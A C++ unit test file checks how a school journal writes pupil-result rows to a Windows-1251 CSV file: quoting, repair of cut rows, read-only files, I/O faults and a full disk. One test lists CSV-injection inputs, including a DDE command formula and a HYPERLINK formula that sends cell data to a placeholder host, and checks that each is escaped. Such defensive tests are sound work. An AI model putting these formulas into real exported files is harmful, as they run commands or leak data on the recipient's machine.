#include "files/journal_file.h"

#include <filesystem>
#include <fstream>
#include <iterator>
#include <optional>
#include <string>
#include <vector>

#include <gtest/gtest.h>

#ifndef _WIN32
#include <sys/mount.h>

#include <cerrno>
#include <cstring>
#endif

#include "files/text_file.h"
#include "tests/support/journal_header.h"
#include "tests/support/recording_host.h"
#include "tests/support/temp_folder.h"

namespace {

using testing_support::FileExists;
using testing_support::HostName;
using testing_support::MakeReadOnly;
using testing_support::ReadBytes;
using testing_support::TempFolder;
using testing_support::WriteBytes;

const std::string kHeader = testing_support::JournalHeaderUtf8();

// Written as UTF-8, compared as the Windows-1251 bytes of the file.
std::vector<std::string> Fields(std::vector<std::string> utf8) {
  for (auto& field : utf8) field = cp1251::FromUtf8(field);
  return utf8;
}

class JournalFileTest : public ::testing::Test {
 protected:
  TempFolder folder_;
  const std::string journal_ = HostName(files::kJournalName);
};

TEST_F(JournalFileTest, AppendsOneRowByteForByte) {
  struct Case {
    const char* what;
    std::optional<std::string> before;  // nullopt: no journal in the folder
    std::vector<std::string> fields;
    std::optional<std::string> after;
  };
  const std::string kRow = "17.12.2026;09:05;Иванов Пётр;7б;4;80;4;гавав\r\n";
  const std::string kFirst = kHeader + "16.12.2026;14:40;Петров Иван;7а;5;100;5;габав\r\n";
  const Case cases[] = {
      {"plain row after the rows there",
       kFirst,
       {"17.12.2026", "09:05", "Иванов Пётр", "7б", "4", "80", "4", "гавав"},
       kFirst + kRow},
      {"header first on an empty file",
       "",
       {"17.12.2026", "09:05", "Иванов Пётр", "7б", "4", "80", "4", "гавав"},
       kHeader + kRow},
      {"a file without the header is not given one",
       "x\r\n",
       {"17.12.2026", "09:05", "Иванов Пётр", "7б", "4", "80", "4", "гавав"},
       "x\r\n" + kRow},
      {"field with ';' is quoted",
       kHeader,
       {"17.12.2026", "09:05", "Иванов; Пётр", "7;б", "0", "0", "2", "99999"},
       kHeader + std::string("17.12.2026;09:05;\"Иванов; Пётр\";\"7;б\";0;0;2;99999\r\n")},
      {"field with '\"' is quoted, its quotes doubled",
       kHeader,
       {"17.12.2026", "09:05", "Пётр \"Петя\"", "\"", "1", "20", "2", "г9999"},
       kHeader + std::string("17.12.2026;09:05;\"Пётр \"\"Петя\"\"\";\"\"\"\";1;20;2;г9999\r\n")},
      {"empty fields stay empty",
       kHeader,
       {"", "", " ", "", "", "", "", ""},
       kHeader + std::string(";; ;;;;;\r\n")},
      {"a tail without a line end that begins this row is cut back",
       kHeader + "17.12.2026;09:05;Ива",
       {"17.12.2026", "09:05", "Иванов Пётр", "7б", "4", "80", "4", "гавав"},
       kHeader + kRow},
      {"so is one cut between its CR and LF",
       kHeader + kRow.substr(0, kRow.size() - 1),
       {"17.12.2026", "09:05", "Иванов Пётр", "7б", "4", "80", "4", "гавав"},
       kHeader + kRow},
      {"any other tail is kept, and the row starts a line of its own",
       kHeader + "16.12.2026;14:40;Пет",
       {"17.12.2026", "09:05", "Иванов Пётр", "7б", "4", "80", "4", "гавав"},
       kHeader + "16.12.2026;14:40;Пет\r\n" + kRow},
      {"an LF alone ends a line",
       "x\n",
       {"17.12.2026", "09:05", "Иванов Пётр", "7б", "4", "80", "4", "гавав"},
       "x\n" + kRow},
      {"no file, no journal",
       std::nullopt,
       {"17.12.2026", "09:05", "A B", "7", "5", "100", "5", "габав"},
       std::nullopt},
  };
  for (const auto& c : cases) {
    std::filesystem::remove(testing_support::PathOf(journal_));
    if (c.before) WriteBytes(journal_, cp1251::FromUtf8(*c.before));
    files::AppendJournalRow(Fields(c.fields));
    ASSERT_EQ(FileExists(journal_), c.after.has_value()) << c.what;
    if (c.after) {
      EXPECT_EQ(ReadBytes(journal_), cp1251::FromUtf8(*c.after)) << c.what;
    }
  }
}

// OWASP's rule against CSV injection: a field starting with '=', '+', '-',
// '@', a tab or a CR gets a leading "'", which a spreadsheet reads as
// "this is text"; ';' and '"' are quoted after that as always.
TEST(CsvRowTest, AFieldThatStartsLikeAFormulaIsText) {
  struct Case {
    std::string field;
    std::string written;
  };
  const Case cases[] = {
      {"=1+2", "'=1+2"},
      {"+79001234567", "'+79001234567"},
      {"-3", "'-3"},
      {"@SUM(A1:A9)", "'@SUM(A1:A9)"},
      {"\tx", "'\tx"},
      {"\rx", "'\rx"},
      {"=cmd|' /C calc'!A0", "'=cmd|' /C calc'!A0"},
      {"=HYPERLINK(\"http://x.example/?a=\"&A1,\"y\")",
       "\"'=HYPERLINK(\"\"http://x.example/?a=\"\"&A1,\"\"y\"\")\""},
      {"=a;b", "\"'=a;b\""},
      // Only the first byte counts, and a "'" already there is not doubled.
      {"a=b", "a=b"},
      {" =1", " =1"},
      {"'=1", "'=1"},
      {"7-б", "7-б"},
      {"", ""},
  };
  for (const auto& c : cases) {
    EXPECT_EQ(files::CsvRow({c.field}), c.written) << c.field;
    EXPECT_EQ(files::CsvRow({"1", c.field, "2"}), "1;" + c.written + ";2") << c.field;
  }
}

TEST_F(JournalFileTest, NameIsFoundWhateverItsLetterCase) {
  WriteBytes(HostName("журнал.CSV"_cp1251), "");
  files::AppendJournalRow({"a", "b"});
  EXPECT_EQ(ReadBytes(HostName("журнал.CSV"_cp1251)), cp1251::FromUtf8(kHeader + "a;b\r\n"));
  // No second journal beside it.
  auto entries = std::filesystem::directory_iterator(folder_.Path());
  EXPECT_EQ(std::distance(begin(entries), end(entries)), 1);
}

TEST_F(JournalFileTest, ReadOnlyJournalRaisesAccessDeniedAndKeepsItsBytes) {
  WriteBytes(journal_, cp1251::FromUtf8(kHeader));
  MakeReadOnly(journal_);
  try {
    files::AppendJournalRow({"a", "b"});
    FAIL() << "no file error";
  } catch (const files::FileError& error) {
    EXPECT_EQ(error.Code(), files::code::kAccessDenied);
    EXPECT_STREQ(error.what(), "File access denied");
  }
  EXPECT_EQ(ReadBytes(journal_), cp1251::FromUtf8(kHeader));
  EXPECT_EQ(files::PendingFailure(), 0);
}

TEST_F(JournalFileTest, RowIsOnTheDiskWhenTheAppendReturns) {
  WriteBytes(journal_, "");
  testing_support::RecordingHost host;
  files::AppendJournalRow({"a"}, host);
  EXPECT_EQ(host.flushes, (std::vector<bool>{true}));

  host.flush_failure = files::code::kIoDevice;
  EXPECT_THROW(files::AppendJournalRow({"b"}, host), files::FileError);
}

// Each call that can fail leaves the journal as it was, and raises the
// failure's code; once the fault is gone the row goes in whole.
TEST_F(JournalFileTest, AFailedAppendLeavesTheJournalAsItWas) {
  struct Fault {
    const char* what;
    int testing_support::RecordingHost::*failure;
    std::size_t written_before_failure;
    int code;
  };
  using Host = testing_support::RecordingHost;
  const Fault faults[] = {
      {"open refused", &Host::open_failure, 0, files::code::kAccessDenied},
      {"held by another program", &Host::open_failure, 0, files::code::kSharingViolation},
      {"read fails", &Host::read_failure, 0, files::code::kIoDevice},
      {"write fails at once", &Host::write_failure, 0, files::code::kDiskFull},
      {"write fails mid-name", &Host::write_failure, 20, files::code::kDiskFull},
      {"write fails after all but the LF", &Host::write_failure, 44, files::code::kIoDevice},
  };
  const std::string before = cp1251::FromUtf8(kHeader + "16.12.2026;14:40;Петров Иван;7а;5;100;5;габав\r\n");
  const std::vector<std::string> row =
      Fields({"17.12.2026", "09:05", "Торопов Ян", "7б", "4", "80", "4", "гавав"});
  const std::string line = files::CsvRow(row) + "\r\n";
  ASSERT_EQ(line.size(), 45u);
  for (const auto& fault : faults) {
    SCOPED_TRACE(fault.what);
    WriteBytes(journal_, before);
    Host host;
    host.*fault.failure = fault.code;
    host.written_before_failure = fault.written_before_failure;
    try {
      files::AppendJournalRow(row, host);
      ADD_FAILURE() << "no file error";
    } catch (const files::FileError& error) {
      EXPECT_EQ(error.Code(), fault.code);
    }
    EXPECT_EQ(ReadBytes(journal_), before);
    EXPECT_EQ(host.flushes, std::vector<bool>(fault.failure == &Host::open_failure ? 0 : 1, false));

    files::AppendJournalRow(row);
    EXPECT_EQ(ReadBytes(journal_), before + line);
  }
}

#ifndef _WIN32
// A file system of 64 KB of its own, mounted over a fresh folder: a real
// full disk. Mounting needs root and a system that lets it; elsewhere the
// test says so and is skipped.
class SmallDisk {
 public:
  explicit SmallDisk(const std::string& folder) : folder_(folder) {
    mounted_ = mount("tmpfs", folder_.c_str(), "tmpfs", 0, "size=64k") == 0;
  }
  ~SmallDisk() {
    if (mounted_) umount2(folder_.c_str(), MNT_DETACH);
  }
  SmallDisk(const SmallDisk&) = delete;
  SmallDisk& operator=(const SmallDisk&) = delete;
  bool Mounted() const { return mounted_; }

  // Fills what room is left with a file of its own.
  static void Fill(const std::string& name) {
    std::ofstream filler(name, std::ios::binary);
    const std::string block(512, 'x');
    while (filler.write(block.data(), 1) && filler.flush()) {
    }
  }

 private:
  std::string folder_;
  bool mounted_ = false;
};

// What was seen on a full disk: a row cut mid-name, then the next pupil's row
// glued to it once there was room again.
TEST_F(JournalFileTest, OnAFullDiskARowIsWholeOrAbsent) {
  std::filesystem::create_directory("disk");
  SmallDisk disk(folder_.Path() + "/disk");
  if (!disk.Mounted())
    GTEST_SKIP() << "no tmpfs could be mounted here (needs root): " << std::strerror(errno);
  std::filesystem::current_path("disk");
  // Rows up to 10 bytes short of a page, so that the next one needs a page
  // the disk no longer has, and its write stops part of the way.
  std::string before = cp1251::FromUtf8(kHeader);
  const std::string old_row = cp1251::FromUtf8("16.12.2026;14:40;Петров Иван;7а;5;100;5;габав\r\n");
  while (before.size() + 2 * old_row.size() < 4096) before += old_row;
  before += std::string(4096 - 10 - before.size() - 2, 'x') + "\r\n";
  WriteBytes(journal_, before);
  SmallDisk::Fill("filler");
  ASSERT_EQ(std::filesystem::space(".").available, 0u);

  const auto row = Fields({"17.12.2026", "09:05", "Торопов Ян", "7б", "4", "80", "4", "гавав"});
  try {
    files::AppendJournalRow(row);
    ADD_FAILURE() << "the full disk took the row";
  } catch (const files::FileError& error) {
    EXPECT_EQ(error.Code(), files::code::kDiskFull);
    EXPECT_STREQ(error.what(), "I/O error 112");
  }
  EXPECT_EQ(ReadBytes(journal_), before);

  std::filesystem::remove("filler");
  const auto next = Fields({"17.12.2026", "09:07", "Next Pupil", "7б", "5", "100", "5", "габав"});
  files::AppendJournalRow(next);
  EXPECT_EQ(ReadBytes(journal_), before + files::CsvRow(next) + "\r\n");
  std::filesystem::current_path(folder_.Path());
}
#endif

}  // namespace
